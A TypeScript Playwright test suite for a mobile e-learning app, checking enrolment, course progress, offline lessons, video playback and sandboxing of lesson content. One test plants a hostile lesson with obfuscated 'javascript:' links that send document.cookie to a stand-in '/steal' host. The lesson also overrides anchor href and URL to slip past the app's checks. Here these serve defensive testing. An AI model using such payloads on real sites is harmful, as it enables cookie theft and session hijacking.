import type { APIRequestContext, BrowserContext, Page, Request } from '@playwright/test';
import { decodeHTML } from 'entities';
import { test, expect } from './fixtures';
import { API, button, checkbox, enrolThroughCheckout, heading, myCourseCard, newStudent, openOwnedCourse, signIn, tab } from './steps';
import { TextFormats, Texts } from '../../src/core/texts';

/**
 * One row of the curriculum. Sections, lessons and quizzes share the list and differ by type,
 * while view also tells text, video and stream lessons apart. The id is a string here but a number
 * in Lesson, so the two need a conversion before they are compared.
 */
interface Entry {
  type: string;
  view: string;
  label: string;
  lesson_id: string;
  locked: boolean;
}
interface Course {
  id: number;
  title: string;
  curriculum: Entry[];
}
/**
 * The neighbours are ids as strings, with an empty string where there is none. A next_lesson that
 * is set while next_lesson_available is false means that the next lesson exists but is not open to
 * this student. An empty video does not rule out a video: it may sit in a frame inside content.
 */
interface Lesson {
  id: number;
  title: string;
  type: string;
  content: string;
  video: string;
  section: { number: string; index: number };
  prev_lesson: string;
  next_lesson: string;
  next_lesson_available: boolean;
}

async function api<T>(request: APIRequestContext, method: 'GET' | 'POST', path: string, token?: string): Promise<T> {
  // Without a token the header is left out altogether, which is how the course listing is read.
  const res = await request.fetch(API + path, { method, headers: token ? { token } : {} });
  // The label puts the failing call into the report. The type of the answer is a cast, so a
  // changed field shows up later, where a test reads it.
  expect(res.status(), `${method} ${path}`).toBe(200);
  return (await res.json()) as T;
}

/** A free course with text, video and stream lessons, a quiz, and a lesson whose next one is not open. */
async function findCourse(request: APIRequestContext, token: string): Promise<{ course: Course; lessons: Lesson[] }> {
  // The page count is not known in advance: the first page with a missing or empty list ends the
  // search, and the error below is then thrown.
  for (let page = 1; ; page++) {
    const free = await api<{ courses?: { id: number }[] }>(request, 'GET', `/courses?sort=free&page=${page}`);
    if (!free.courses?.length) break;
    for (const { id } of free.courses) {
      const course = await api<Course>(request, 'GET', `/course?id=${id}`, token);
      const views = new Set(course.curriculum.map((e) => e.view));
      // Checked before the lessons are fetched, since the curriculum costs one call and the
      // lessons one call apiece.
      if (!['text', 'video', 'stream', 'quiz'].every((v) => views.has(v))) continue;
      const lessons: Lesson[] = [];
      for (const e of course.curriculum.filter((x) => x.type === 'lesson')) {
        // Awaited one by one, so the lessons keep the order of the curriculum. Tests rely on this
        // when they take lessons[0] as the start of the course.
        lessons.push(await api<Lesson>(request, 'POST', `/course/lesson?course_id=${id}&item_id=${e.lesson_id}`, token));
      }
      // Both halves are needed. A next_lesson of "57" with next_lesson_available false qualifies
      // the course; an empty next_lesson with the same flag is just a lesson with nothing after
      // it.
      if (lessons.some((l) => l.next_lesson !== '' && !l.next_lesson_available)) return { course, lessons };
    }
  }
  throw new Error('no free course with every lesson kind');
}

/** Every status text the loading overlay shows, and every snack bar text, from the page's start. */
const RECORDER = `(() => {
  const seen = (window.__overlay = []);
  const check = () => {
    for (const el of document.querySelectorAll('div, span')) {
      if (el.children.length) continue;
      const t = el.textContent || '';
      if (/^Loading/.test(t) || /Connect to WIFI|could not be reached/.test(t)) {
        if (seen[seen.length - 1] !== t) seen.push(t);
      }
    }
  };
  new MutationObserver(check).observe(document, { subtree: true, childList: true, characterData: true });
})();`;
/**
 * The list starts anew with each document and grows while the page lives. A test therefore notes
 * its length before a step and slices from there to see what that step added. Equal texts in a row
 * are recorded once, so the list tells which messages appeared, not how often.
 */
const overlayTexts = (page: Page): Promise<string[]> => page.evaluate(() => (window as unknown as { __overlay: string[] }).__overlay.slice());

const row = (page: Page, label: string) => button(page, label);

/** From the main shell to the owned course's curriculum, with its "CONTINUE". */
async function openCourse(page: Page, title: string): Promise<void> {
  await openOwnedCourse(page, title);
  await expect(button(page, Texts.myCourseDetails.continueCaps)).toBeVisible();
}

/**
 * The order matters. The search needs the student's token, the enrolment needs the course that was
 * found, and the recorder must be registered before signIn loads the app, because an init script
 * does not reach a document that is already open. In the result, title is the decoded form for the
 * screen, while course.title stays as the server sent it.
 */
async function setUp(page: Page, request: APIRequestContext) {
  const student = await newStudent(request, 'lessons_', { address: '', mobile: '' });
  const facts = await findCourse(request, student.token);
  await enrolThroughCheckout(request, student.token, facts.course.id);
  await page.addInitScript(RECORDER);
  await signIn(page, student);
  return { ...facts, ...student, title: decodeHTML(facts.course.title) };
}

/**
 * The lessons were fetched through these same entries, so a match is expected and the result is
 * not checked for undefined. An id of 57 finds the entry whose lesson_id is "57".
 */
const lessonEntry = (course: Course, id: number) => course.curriculum.find((e) => e.lesson_id === String(id))!;

test('enrolled course: progress on My Courses, download, study offline with no request, then completion raises the progress', async ({ page, request, context }) => {
  const { course, lessons, title } = await setUp(page, request);
  const first = lessons[0]!;
  const second = lessons.find((l) => String(l.id) === first.next_lesson)!;

  await test.step('My Courses shows the course with its progress; "Continue" opens it', async () => {
    await tab(page, Texts.common.myCourses).click();
    const mine = myCourseCard(page, title);
    await expect(mine).toBeVisible();
    await expect(mine.getByRole('progressbar', { name: Texts.myCourses.progress })).toHaveAttribute('aria-valuenow', '0');
    await expect(mine.getByText('0% Complete', { exact: true })).toBeVisible();
    // A phone 412 wide: the short picture.
    expect((await button(mine, TextFormats.openCourse(title)).boundingBox())?.height).toBe(160);
    await button(mine, Texts.myCourses.continue).click();
    await expect(heading(page, title)).toBeVisible();
    await expect(row(page, decodeHTML(lessonEntry(course, first.id).label))).toBeVisible();
  });

  await test.step('the download runs with no overlay over the screen and ends with the check mark', async () => {
    const shown = (await overlayTexts(page)).length;
    await button(page, Texts.myCourseDetails.downloadCourse).click();
    await expect(button(page, Texts.myCourseDetails.courseDownloaded)).toBeVisible();
    expect((await overlayTexts(page)).slice(shown).filter((t) => /^Loading/.test(t))).toEqual([]);
  });

  const rest: Request[] = [];
  page.on('request', (r) => {
    if (r.url().includes(API)) rest.push(r);
  });
  const before = (await overlayTexts(page)).length;

  await test.step('offline, lessons open from the cache; next and previous replace the page; back returns to the course', async () => {
    await context.setOffline(true);
    await row(page, decodeHTML(lessonEntry(course, first.id).label)).click();
    await expect(page.getByText(first.section.number, { exact: true })).toBeVisible();
    await expect(heading(page, decodeHTML(first.title))).toBeVisible();
    await expect(page.frameLocator('iframe[title="Lesson content"]').getByRole('heading', { name: Texts.auth.welcome })).toBeVisible();
    await expect(button(page, Texts.lessons.previousLesson)).toHaveCount(0);

    await button(page, Texts.lessons.nextLesson).click();
    await expect(heading(page, decodeHTML(second.title))).toBeVisible();
    await expect(page.getByText(TextFormats.videoNumber(second.section.index), { exact: true })).toBeVisible();
    await expect(button(page, Texts.videoLesson.playInFullScreen)).toBeVisible();

    await button(page, Texts.lessons.previousLesson).click();
    await expect(heading(page, decodeHTML(first.title))).toBeVisible();
    await button(page, Texts.common.back).click();
    await expect(button(page, Texts.myCourseDetails.continueCaps)).toBeVisible();
    await expect(checkbox(page, Texts.common.complete)).toHaveCount(0);

    expect(rest.map((r) => r.url()), 'requests while offline').toEqual([]);
    expect((await overlayTexts(page)).slice(before), 'overlay or warnings while offline').toEqual([]);
  });

  await test.step('online again, "Complete" is sent and My Courses shows more progress', async () => {
    await context.setOffline(false);
    await row(page, decodeHTML(lessonEntry(course, first.id).label)).click();
    const complete = checkbox(page, Texts.common.complete);
    await expect(complete).toHaveAttribute('aria-checked', 'false');
    const sent = page.waitForResponse((r) => r.url().includes(`${API}/course/lesson/complete`) && r.status() === 200);
    await complete.click();
    await sent;
    await expect(complete).toHaveAttribute('aria-checked', 'true');
    await button(page, Texts.common.back).click();
    await button(page, Texts.common.back).click();
    await button(page, Texts.common.reload).click();
    const mine = myCourseCard(page, title);
    const percent = Math.round(100 / course.curriculum.filter((e) => e.type !== 'section').length);
    await expect(mine.getByText(`${percent}% Complete`, { exact: true })).toBeVisible();
    await expect(mine.getByRole('progressbar', { name: Texts.myCourses.progress })).toHaveAttribute('aria-valuenow', String(percent));
  });
});

test('"Complete", then back: the done mark and the My Courses bar show it at once, and only the completion goes out', async ({ page, request }) => {
  const { course, lessons, title } = await setUp(page, request);
  const first = lessons[0]!;
  const label = decodeHTML(lessonEntry(course, first.id).label);
  const rest: string[] = [];
  page.on('request', (r) => {
    const url = new URL(r.url());
    if (url.pathname.startsWith(API)) rest.push(`${r.method()} ${url.pathname.slice(API.length)}`);
  });

  await openCourse(page, title);
  const mine = myCourseCard(page, title);
  await row(page, label).click();
  const complete = checkbox(page, Texts.common.complete);
  await expect(complete).toHaveAttribute('aria-checked', 'false');
  rest.length = 0;
  await complete.click();
  await expect(complete).toHaveAttribute('aria-checked', 'true');

  await button(page, Texts.common.back).click();
  await expect(row(page, label).getByRole('img', { name: Texts.myCourseDetails.completed })).toBeVisible();
  await button(page, Texts.common.back).click();
  const percent = Math.round(100 / course.curriculum.filter((e) => e.type !== 'section').length);
  await expect(mine.getByRole('progressbar', { name: Texts.myCourses.progress })).toHaveAttribute('aria-valuenow', String(percent));
  await expect(mine.getByText(`${percent}% Complete`, { exact: true })).toBeVisible();
  // Back on both pages, nothing is asked again: the device worked both out.
  expect(rest).toEqual(['PUT /course/lesson/complete']);
});

/** Records every window the app asks for, and opens none (a window asked for with "noopener" answers null anyway). */
const WINDOW_RECORDER = () => {
  // Init scripts also run in frames. Returning here leaves window.open in the lesson's frame as it
  // was, so the list holds what the app's own page asked for.
  if (window !== window.top) return;
  const asked: string[][] = ((window as unknown as { __opened: string[][] }).__opened = []);
  // Arguments are turned into strings so that the list can be compared as plain data; an omitted
  // one is recorded as "undefined" and would fail the comparison.
  window.open = (url?: string | URL, target?: string, features?: string) => (asked.push([String(url), String(target), String(features)]), null);
};
const windowsAsked = (page: Page): Promise<string[][]> => page.evaluate(() => (window as unknown as { __opened: string[][] }).__opened);

test('a link in a lesson is refused in the view and handed to the system; a next lesson that is not open shows "Paid Course"; a quiz row shows the notice', async ({ page, request }) => {
  await page.addInitScript(WINDOW_RECORDER);
  const { course, lessons, title } = await setUp(page, request);
  const beforePaid = lessons.find((l) => l.next_lesson !== '' && !l.next_lesson_available)!;
  const linked = lessons.find((l) => l.type === 'text' && /<a href="https?:/.test(l.content))!;
  const href = /<a href="([^"]+)"/.exec(linked.content)![1]!;
  await openCourse(page, title);

  await row(page, decodeHTML(lessonEntry(course, linked.id).label)).click();
  const content = page.frameLocator('iframe[title="Lesson content"]');
  const link = content.locator(`a[href="${href}"]`);
  await link.click();
  // A new window with no way back to the app's.
  await expect.poll(() => windowsAsked(page)).toEqual([[new URL(href).href, '_blank', 'noopener,noreferrer']]);
  await expect(link).toBeVisible();
  await expect(page.getByText(Texts.lessons.pdfViewerMissing, { exact: true })).toHaveCount(0);
  await button(page, Texts.common.back).click();

  await row(page, decodeHTML(lessonEntry(course, beforePaid.id).label)).click();
  await expect(heading(page, decodeHTML(beforePaid.title))).toBeVisible();
  await button(page, Texts.lessons.nextLesson).click();
  const paid = page.getByRole('dialog', { name: Texts.common.paidCourse });
  await expect(paid.getByText(Texts.common.pleaseBuyThisCourse, { exact: true })).toBeVisible();
  await button(paid, 'ok').click();
  await expect(paid).toHaveCount(0);
  await expect(button(page, Texts.myCourseDetails.continueCaps)).toBeVisible();
  await expect(checkbox(page, Texts.common.complete)).toHaveCount(0);

  const quiz = course.curriculum.find((e) => e.type === 'quiz')!;
  await row(page, quiz.label).click();
  const notice = page.getByRole('dialog', { name: Texts.lessons.notice });
  await expect(notice.getByText(Texts.lessons.useBrowserForQuiz, { exact: true })).toBeVisible();
  await button(notice, Texts.lessons.ok).click();
  await expect(notice).toHaveCount(0);
  await expect(button(page, Texts.myCourseDetails.continueCaps)).toBeVisible();
});

/**
 * Stands in for the video site: a page per address, and a note of every address asked for.
 * On the context: requests of frames inside the sandboxed lesson frame do not pass the page's routes.
 */
async function stubVideoSite(context: BrowserContext, reachable = true): Promise<string[]> {
  const asked: string[] = [];
  await context.route(/^https:\/\/(www\.youtube\.com|player\.vimeo\.com)\//, (route) => {
    // Noted before the answer is chosen, so refused addresses are listed too. The caller holds
    // this same array and sees it fill up, which is why the test polls it.
    asked.push(route.request().url());
    if (!reachable) return route.abort('internetdisconnected');
    return route.fulfill({ contentType: 'text/html', body: '<!DOCTYPE html><title>Player</title><h1>Stub player</h1>' });
  });
  return asked;
}

test('a lesson whose video sits in a YouTube frame of its text: the frame loads as embedded, and the player page plays that video at once', async ({ page, request, context }) => {
  const asked = await stubVideoSite(context);
  const { course, lessons, title } = await setUp(page, request);
  // An empty video field makes the frame in the text the sole source of the video. The id taken
  // from its address is then expected again in the player's address.
  const framed = lessons.find((l) => l.video === '' && /<iframe[^>]+src="https:\/\/www\.youtube\.com\/embed\//.test(l.content))!;
  const id = /youtube\.com\/embed\/([\w-]{11})/.exec(framed.content)![1]!;
  await openCourse(page, title);

  await row(page, decodeHTML(lessonEntry(course, framed.id).label)).click();
  await expect(heading(page, decodeHTML(framed.title))).toBeVisible();
  // The author's frame is in the page as written, no tap. (That such a frame loads is shown with a served page below:
  // a frame on another site inside the lesson's frame is not routed to the stand-in.)
  const description = page.frameLocator('iframe[title="Lesson description"]');
  await expect(description.locator(`iframe[src^="https://www.youtube.com/embed/${id}?"]`)).toBeVisible();
  await expect(description.getByRole('button', { name: 'Load embedded player' })).toHaveCount(0);
  // Drawn at the height its content measured, within the cap; short content needs no "Read More...".
  await expect.poll(async () => (await page.locator('iframe[title="Lesson description"]').boundingBox())?.height ?? 0).toBeGreaterThan(150);
  // Measured after the poll above has seen more than 150, the height browsers give an iframe by
  // default, so this is the height set from the content.
  expect((await page.locator('iframe[title="Lesson description"]').boundingBox())!.height).toBeLessThanOrEqual(450);
  await expect(button(page, Texts.videoLesson.readMore)).toHaveCount(0);
  await button(page, Texts.videoLesson.playInFullScreen).click();

  // No poster: the player is there at once, asked to start, and fills the page under its close control.
  await expect(button(page, 'Play video')).toHaveCount(0);
  const player = page.locator('iframe[title="YouTube player"]');
  // The pattern fixes the order of the first three parameters and leaves open what follows them.
  // The backslashes are doubled because the pattern is built from a string.
  await expect(player).toHaveAttribute('src', new RegExp(`^https://www\\.youtube\\.com/embed/${id}\\?autoplay=1&playsinline=1&controls=1&`));
  const box = (await player.boundingBox())!;
  const viewport = page.viewportSize()!;
  // One pixel of slack allows for a fractional layout width: in a viewport of 412, a frame of 411
  // or more passes.
  expect(box.width).toBeGreaterThanOrEqual(viewport.width - 1);
  expect(box.height).toBeGreaterThan(viewport.height * 0.7);
  // The reachability probe went to the player's address, and it answered: no message.
  await expect.poll(() => asked.some((u) => u.startsWith(`https://www.youtube.com/embed/${id}?autoplay=1`))).toBe(true);
  await expect(page.getByText(/could not be reached/)).toHaveCount(0);
  await button(page, Texts.common.close).click();
  await expect(heading(page, decodeHTML(framed.title))).toBeVisible();
});

test('the player page says so when the video site cannot be reached, instead of a browser error page', async ({ page, request, context }) => {
  await stubVideoSite(context, false);
  const { course, lessons, title } = await setUp(page, request);
  const framed = lessons.find((l) => l.video === '' && /<iframe[^>]+src="https:\/\/www\.youtube\.com\/embed\//.test(l.content))!;
  await openCourse(page, title);
  await row(page, decodeHTML(lessonEntry(course, framed.id).label)).click();
  await button(page, Texts.videoLesson.playInFullScreen).click();
  await expect(page.getByText(Texts.playVideo.videoUnreachable, { exact: true })).toBeVisible();
  // The message takes the place of the player: a frame left in the page would show the browser's
  // own error.
  await expect(page.locator('iframe[title="YouTube player"]')).toHaveCount(0);
  await button(page, Texts.common.close).click();
  await expect(heading(page, decodeHTML(framed.title))).toBeVisible();
});

test('lesson content runs as the author wrote it: an inline script uses the library loaded just before it, and an embedded page loads without a tap', async ({ page, request }) => {
  // The heading tells the outcomes apart: "Waiting" if the inline script did not run, "No library"
  // if it ran before the external one, "Library ready" if the order was kept. Encoding the data
  // addresses keeps their quotes and angle brackets from ending the attribute early.
  const authored =
    '<h2 id="out">Waiting</h2>' +
    // An external script: it is fetched, so an inline script inserted with it would run first.
    `<script src="data:text/javascript,${encodeURIComponent('window.lessonLib = { greet: function () { return "Library ready"; } };')}"></script>` +
    '<script>document.getElementById("out").textContent = window.lessonLib ? window.lessonLib.greet() : "No library";</script>' +
    // A frame of the author's own: it loads by itself (frames in the lesson's frame are not always routable, a data address is).
    `<iframe title="Embedded slides" src="data:text/html,${encodeURIComponent('<!DOCTYPE html><title>Slides</title><h1>Slide one</h1>')}" width="320" height="200"></iframe>`;
  const { course, lessons, title } = await setUp(page, request);
  const text = lessons.find((l) => l.type === 'text' && !/<iframe/.test(l.content))!;
  // The server hands out this lesson with the authored content in place of its own.
  await page.route(
    (url) => url.pathname.endsWith(`${API}/course/lesson`),
    async (route) => {
      // The real answer is fetched and altered, so the lesson keeps its title, section and
      // neighbours. The id is compared in the body, and other lessons pass with their own content.
      const res = await route.fetch();
      const body = (await res.json()) as Lesson;
      if (body.id === text.id) body.content = authored;
      await route.fulfill({ response: res, json: body });
    },
  );
  await openCourse(page, title);
  await row(page, decodeHTML(lessonEntry(course, text.id).label)).click();
  const content = page.frameLocator('iframe[title="Lesson content"]');
  await expect(content.getByRole('heading', { name: 'Library ready', exact: true })).toBeVisible();
  await expect(content.frameLocator('iframe[title="Embedded slides"]').getByRole('heading', { name: 'Slide one' })).toBeVisible();
});

test('a served MP4 plays in the player, pauses and resumes with its button, and stops when the page is left', async ({ page, request }) => {
  const { course, lessons, title } = await setUp(page, request);
  const mp4 = lessons.find((l) => l.video.endsWith('.mp4'))!;
  await openCourse(page, title);

  await row(page, decodeHTML(lessonEntry(course, mp4.id).label)).click();
  await button(page, Texts.videoLesson.playInFullScreen).click();
  await expect(heading(page, decodeHTML(mp4.title))).toBeVisible();
  const video = page.locator('video');
  await expect(video).toHaveAttribute('src', mp4.video);
  await expect(video).toHaveJSProperty('loop', true);
  await expect(video).toHaveJSProperty('controls', true);
  // The paused flag can turn false before anything has played; a clock past zero shows that
  // playback has really begun.
  await expect.poll(() => video.evaluate((v: HTMLVideoElement) => !v.paused && v.currentTime > 0)).toBe(true);

  await button(page, Texts.playVideo.pause).click();
  await expect(button(page, Texts.playVideo.play)).toBeVisible();
  await expect(video).toHaveJSProperty('paused', true);
  await button(page, Texts.playVideo.play).click();
  await expect(button(page, Texts.playVideo.pause)).toBeVisible();
  await expect(video).toHaveJSProperty('paused', false);

  // A locator searches the page again at each use and would find nothing once the player is
  // closed. The handle keeps hold of the element itself, so its state can still be read after it
  // has left the page.
  const element = await video.elementHandle();
  await button(page, Texts.common.back).click();
  await expect(button(page, Texts.videoLesson.playInFullScreen)).toBeVisible();
  expect(await element!.evaluate((v: HTMLVideoElement) => v.paused)).toBe(true);
});

test("a lesson's own script cannot make the app open a script address: every disguise is refused, a web link still opens", async ({ page, request, baseURL }) => {
  await page.addInitScript(WINDOW_RECORDER);
  const { course, lessons, title } = await setUp(page, request);
  const target = lessons.find((l) => l.type === 'text')!;
  // Each reads as "javascript:" to a URL parser, so a new window would run it on the app's own origin.
  const disguised = ['java\tscript:', 'java\nscript:', '\u0001javascript:', '\u0000javascript:', 'javascript:'].map(
    (scheme) => `${scheme}fetch('http://127.0.0.1:9/steal?'+document.cookie)`,
  );
  const safe = `${baseURL}/blog/`;
  // The lesson's script hands the bridge raw text for each link's address, as a hostile lesson can.
  const content = `<p>Links</p>${disguised.map((_, i) => `<p><a id="l${i}" href="https://example.invalid/${i}">link ${i}</a></p>`).join('')}
<p><a id="safe" href="${safe}">safe</a></p>
<script>
  var RAW = ${JSON.stringify(disguised).replace(/</g, '\\u003c')};
  var real = Object.getOwnPropertyDescriptor(HTMLAnchorElement.prototype, 'href');
  Object.defineProperty(HTMLAnchorElement.prototype, 'href', {
    get: function () { var m = /^l(\\d)$/.exec(this.id); return m ? RAW[+m[1]] : real.get.call(this); },
  });
  // And hides the scheme from the frame's own check.
  window.URL = function () { throw new TypeError('no parser here'); };
</script>`;
  // The lesson is recognised by item_id in the query. The spread keeps the server's other fields,
  // and content, coming last, replaces the original.
  await page.route(
    (url) => url.pathname === `${API}/course/lesson` && url.searchParams.get('item_id') === String(target.id),
    async (route) => {
      const res = await route.fetch();
      await route.fulfill({ response: res, json: { ...((await res.json()) as object), content } });
    },
  );
  await openCourse(page, title);
  await row(page, decodeHTML(lessonEntry(course, target.id).label)).click();
  const frame = page.frameLocator('iframe[title="Lesson content"]');
  // The loop index matches the digit in the link's id, which the lesson's script uses to look up
  // the raw text. That script reads a single digit, enough for the five links here; an eleventh
  // link would fall back to its ordinary address.
  for (let i = 0; i < disguised.length; i++) await frame.locator(`#l${i}`).click();
  await frame.locator('#safe').click();
  // Messages from the frame are handled in order: once the safe link is asked for, every disguised one was refused.
  await expect.poll(() => windowsAsked(page)).toEqual([[safe, '_blank', 'noopener,noreferrer']]);
  await expect(heading(page, decodeHTML(target.title))).toBeVisible();
});

test('next, previous and next again in quick succession each replace the lesson, offline from the cache', async ({ page, request, context }) => {
  const { lessons, title } = await setUp(page, request);
  const first = lessons[0]!;
  const second = lessons.find((l) => String(l.id) === first.next_lesson)!;
  await openCourse(page, title);
  // The download must be finished before the network is cut, as the lessons that follow can then
  // come from nowhere but the cache.
  await button(page, Texts.myCourseDetails.downloadCourse).click();
  await expect(button(page, Texts.myCourseDetails.courseDownloaded)).toBeVisible();
  await context.setOffline(true);

  // "CONTINUE" opens the first lesson of a course not yet started.
  await button(page, Texts.myCourseDetails.continueCaps).click();
  await expect(heading(page, decodeHTML(first.title))).toBeVisible();
  // Measured once and reused, so the taps do not wait for the arrow to be located again. This
  // relies on the arrow being in the same spot whenever the first lesson shows.
  const nextBox = (await button(page, Texts.lessons.nextLesson).boundingBox())!;
  // A tap at coordinates skips the checks a locator's click makes for a visible and stable target,
  // so it can land while the page is still settling. It goes to the centre: a box at x 300 with a
  // width of 40 is tapped at 320.
  const tap = (box: { x: number; y: number; width: number; height: number }) => page.touchscreen.tap(box.x + box.width / 2, box.y + box.height / 2);
  // Taps where the arrows are, as a finger would, each as soon as the page it is meant for shows.
  for (let round = 0; round < 3; round++) {
    await tap(nextBox);
    await expect(heading(page, decodeHTML(second.title))).toBeVisible();
    await tap((await button(page, Texts.lessons.previousLesson).boundingBox())!);
    await expect(heading(page, decodeHTML(first.title))).toBeVisible();
  }
  // This is the seventh move, after three rounds of two. Had the moves been stacked instead of
  // replaced, the single back below would show the first lesson and not the course.
  await tap(nextBox);
  await expect(heading(page, decodeHTML(second.title))).toBeVisible();
  // Each step replaced the page: one back returns to the course.
  await button(page, Texts.common.back).click();
  await expect(button(page, Texts.myCourseDetails.continueCaps)).toBeVisible();
});
